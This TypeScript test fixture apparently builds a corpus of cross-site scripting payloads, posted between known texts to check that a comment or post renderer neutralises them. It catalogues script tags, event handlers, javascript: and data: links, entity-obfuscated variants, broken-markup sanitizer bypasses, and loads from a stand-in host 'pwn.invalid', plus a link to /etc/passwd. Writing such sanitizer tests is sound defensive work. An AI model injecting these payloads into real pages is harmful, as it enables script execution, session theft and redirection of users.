/**
 * Script-injection markup the way another user could write it into a post or a
 * comment. Had any of it run, it would leave a trace the page can be asked
 * about: a call of `top.__pwn(id)` (see `script_watch.ts`), a message
 * "pwn:<id>" from a frame that cannot reach the page, a dialog, a window
 * opened, a navigation, or a request for an address on `PAYLOAD_HOST`.
 * Each piece is shown between two texts of its own, which must still show.
 */
export interface HtmlPayload {
  readonly id: number;
  /** What the piece tries, for the failure message. */
  readonly what: string;
  /** The hostile markup alone. */
  readonly html: string;
  /** The text of a link or a control the scenario taps; a tap must run nothing and open nothing unsafe. */
  readonly tapText?: string;
}

/** A host nothing may ask for: only a payload names it, and only where loading it would be the fault. */
export const PAYLOAD_HOST = 'pwn.invalid';

export function beforeText(id: number): string {
  return `قبل ${id}`;
}

export function afterText(id: number): string {
  return `بعد ${id}`;
}

/** The payload between its two known texts, as it is posted. */
export function surrounded(payload: HtmlPayload): string {
  return `<p>${beforeText(payload.id)}</p>${payload.html}<p>${afterText(payload.id)}</p>`;
}

function base64(text: string): string {
  return Buffer.from(text, 'utf8').toString('base64');
}

/** Markup for a frame of another origin: it can only post a message to the page. */
function frameScript(id: number): string {
  return `<script>parent.postMessage('pwn:${id}','*');top.postMessage('pwn:${id}','*')</script>`;
}

type Recipe = (id: number, run: string, appUrl: string) => Omit<HtmlPayload, 'id'>;

const RECIPES: readonly Recipe[] = [
  // Script elements.
  (_id, run) => ({ what: 'a script tag', html: `<script>${run}</script>` }),
  (id) => ({ what: 'a script from another host', html: `<script src="http://${PAYLOAD_HOST}/${id}.js"></script>` }),
  (_id, run) => ({ what: 'a script tag in mixed case', html: `<ScRiPt type="text/javascript">${run}</sCrIpT>` }),
  (_id, run) => ({ what: 'a module script', html: `<script type="module">${run}</script>` }),
  (_id, run) => ({ what: 'a script split by a nested tag', html: `<scr<script>ipt>${run}</scr</script>ipt>` }),
  // Event-handler attributes.
  // The double has no such picture, so its error handler would fire.
  (_id, run, appUrl) => ({ what: 'img onerror on a missing picture', html: `<img src="${new URL('media/missing-picture.png', appUrl).href}" onerror="${run}">` }),
  (_id, run) => ({ what: 'img onerror, unquoted, no usable source', html: `<img src=x onerror=${run}>` }),
  (_id, run, appUrl) => ({ what: 'img onload on a picture that loads', html: `<img src="${new URL('media/board.png', appUrl).href}" onload="${run}" width="60" height="40">` }),
  (_id, run) => ({ what: 'svg onload', html: `<svg onload="${run}" width="10" height="10"><circle r="4"></circle></svg>` }),
  (_id, run) => ({ what: 'svg onload, slash-separated', html: `<svg/onload=${run}>` }),
  (_id, run) => ({ what: 'svg script', html: `<svg><script>${run}</script></svg>` }),
  (_id, run) => ({ what: 'svg animate onbegin', html: `<svg><animate onbegin="${run}" attributeName="x" dur="1s"></animate></svg>` }),
  (_id, run) => ({ what: 'svg link to javascript:', html: `<svg><a xlink:href="javascript:${run}"><text x="5" y="15">svg</text></a></svg>` }),
  (_id, run) => ({ what: 'body onload', html: `<body onload="${run}">` }),
  (id, run) => ({ what: 'a web link with onclick', html: `<a href="https://example.invalid/safe-${id}" onclick="${run}">رابط ${id}</a>`, tapText: `رابط ${id}` }),
  (id, run) => ({ what: 'onclick and onmouseover on a block', html: `<div onclick="${run}" onmouseover="${run}">انقر ${id}</div>`, tapText: `انقر ${id}` }),
  (id, run) => ({ what: 'details ontoggle', html: `<details open ontoggle="${run}"><summary>ملخص ${id}</summary></details>` }),
  (_id, run) => ({ what: 'input autofocus onfocus', html: `<input autofocus onfocus="${run}">` }),
  (id, run) => ({ what: 'marquee onstart', html: `<marquee onstart="${run}">متحرك ${id}</marquee>` }),
  (_id, run) => ({ what: 'video and audio onerror', html: `<video src="x" onerror="${run}"></video><audio src=x onerror=${run}></audio>` }),
  (id) => ({ what: 'img onerror calling alert', html: `<img src=x onerror=alert(${id})>` }),
  (id) => ({ what: 'svg onload calling alert', html: `<svg onload=alert(${id})></svg>` }),
  (id) => ({ what: 'a handler written with entities', html: `<img src=x onerror="&#116;&#111;&#112;.__pwn(${id})">` }),
  // javascript: and data: links and sources.
  (id, run) => ({ what: 'a link to javascript:', html: `<a href="javascript:${run}">رابط ${id}</a>`, tapText: `رابط ${id}` }),
  (id, run) => ({ what: 'a link to javascript: in mixed case after spaces', html: `<a href="  JaVaScRiPt:${run}">رابط ${id}</a>`, tapText: `رابط ${id}` }),
  (id, run) => ({ what: 'a link to javascript: broken by a tab entity', html: `<a href="jav&#x09;ascript:${run}">رابط ${id}</a>`, tapText: `رابط ${id}` }),
  (id, run) => ({ what: 'a link to javascript: in entities', html: `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${run}">رابط ${id}</a>`, tapText: `رابط ${id}` }),
  (id) => ({ what: 'a link to a data: document', html: `<a href="data:text/html;base64,${base64(frameScript(id))}">رابط ${id}</a>`, tapText: `رابط ${id}` }),
  (id) => ({ what: 'a link to a file', html: `<a href="file:///etc/passwd">رابط ${id}</a>`, tapText: `رابط ${id}` }),
  (id) => ({ what: 'a link to an Android intent', html: `<a href="intent://pwn#Intent;scheme=http;package=x;end">رابط ${id}</a>`, tapText: `رابط ${id}` }),
  (id) => ({ what: 'a link to mailto:', html: `<a href="mailto:pwn@${PAYLOAD_HOST}">رابط ${id}</a>`, tapText: `رابط ${id}` }),
  (id) => ({ what: 'a link to tel:', html: `<a href="tel:+963000000">رابط ${id}</a>`, tapText: `رابط ${id}` }),
  (_id, run) => ({ what: 'img src javascript:', html: `<img src="javascript:${run}">` }),
  (id) => ({ what: 'img src data: SVG with a script', html: `<img src="data:image/svg+xml;base64,${base64(`<svg xmlns="http://www.w3.org/2000/svg" onload="top.__pwn(${id})"></svg>`)}">` }),
  (_id, run) => ({ what: 'iframe src javascript:', html: `<iframe src="javascript:${run}"></iframe>` }),
  (id) => ({ what: 'iframe src data: document', html: `<iframe src="data:text/html;base64,${base64(frameScript(id))}"></iframe>` }),
  (id) => ({ what: 'iframe srcdoc with a script', html: `<iframe srcdoc="&lt;script&gt;parent.__pwn(${id})&lt;/script&gt;"></iframe>` }),
  (id) => ({ what: 'iframe from another host', html: `<iframe src="http://${PAYLOAD_HOST}/${id}"></iframe>` }),
  (id, run) => ({ what: 'object and embed', html: `<object data="http://${PAYLOAD_HOST}/${id}.swf">كائن</object><embed src="javascript:${run}">` }),
  // Styles.
  (id, run) => ({ what: 'a style element with @import and url(javascript:)', html: `<style>@import url(http://${PAYLOAD_HOST}/${id}.css); body { background: url(javascript:${run}) }</style>` }),
  (id, run) => ({ what: 'style with expression() and url(javascript:)', html: `<p style="width: expression(${run}); background-image: url(javascript:${run})">مزخرف ${id}</p>` }),
  (id) => ({ what: 'style with a background from another host', html: `<div style="background-image: url(http://${PAYLOAD_HOST}/${id}.png)">خلفية ${id}</div>` }),
  (id) => ({ what: 'a stylesheet link', html: `<link rel="stylesheet" href="http://${PAYLOAD_HOST}/${id}.css">` }),
  // Navigation and document changes.
  (id) => ({ what: 'meta refresh to another host', html: `<meta http-equiv="refresh" content="0;url=http://${PAYLOAD_HOST}/${id}">` }),
  (_id, run) => ({ what: 'meta refresh to javascript:', html: `<meta http-equiv="refresh" content="0;url=javascript:${run}">` }),
  (id) => ({ what: 'base href with a relative link', html: `<base href="http://${PAYLOAD_HOST}/${id}/"><a href="lesson">رابط ${id}</a>`, tapText: `رابط ${id}` }),
  (id) => ({ what: 'a form posting to another host', html: `<form action="http://${PAYLOAD_HOST}/${id}" method="post"><input name="q" value="x"><button type="submit">أرسل ${id}</button></form>` }),
  (_id, run) => ({ what: 'a form posting to javascript:', html: `<form action="javascript:${run}"><input type="submit" value="go"></form>` }),
  // Broken markup.
  (id, run) => ({ what: 'unclosed tags with a handler', html: `<div><b><i onclick="${run}">مائل ${id}`, tapText: `مائل ${id}` }),
  (_id, run) => ({ what: 'nested and missing quotes', html: `<img src="x" alt="a"b"c"onerror="${run}">` }),
  (_id, run) => ({ what: 'a tag opened inside an attribute', html: `<img """><script>${run}</script>">` }),
  (_id, run) => ({ what: 'an empty comment before a handler', html: `<!--><img src=x onerror=${run}>-->` }),
  (_id, run) => ({ what: 'markup inside a noscript title', html: `<noscript><p title="</noscript><img src=x onerror=${run}>"></noscript>` }),
  (_id, run) => ({ what: 'markup escaping a title and a textarea', html: `<title><img src=x onerror=${run}></title></textarea><script>${run}</script>` }),
  (id) => ({ what: 'markup nested four thousand deep', html: `${'<b><i>'.repeat(2_000)}عميق ${id}${'</i></b>'.repeat(2_000)}` }),
  (_id, run) => ({ what: 'a style inside MathML', html: `<math><mtext><table><mglyph><style><img src=x onerror=${run}></style></mglyph></table></mtext></math>` }),
];

/** The whole corpus; pictures and links that should work point at the double serving `appUrl`. */
export function htmlPayloads(appUrl: string): readonly HtmlPayload[] {
  return RECIPES.map((recipe, index) => {
    const id = index + 1;
    return { id, ...recipe(id, `top.__pwn(${id})`, appUrl) };
  });
}
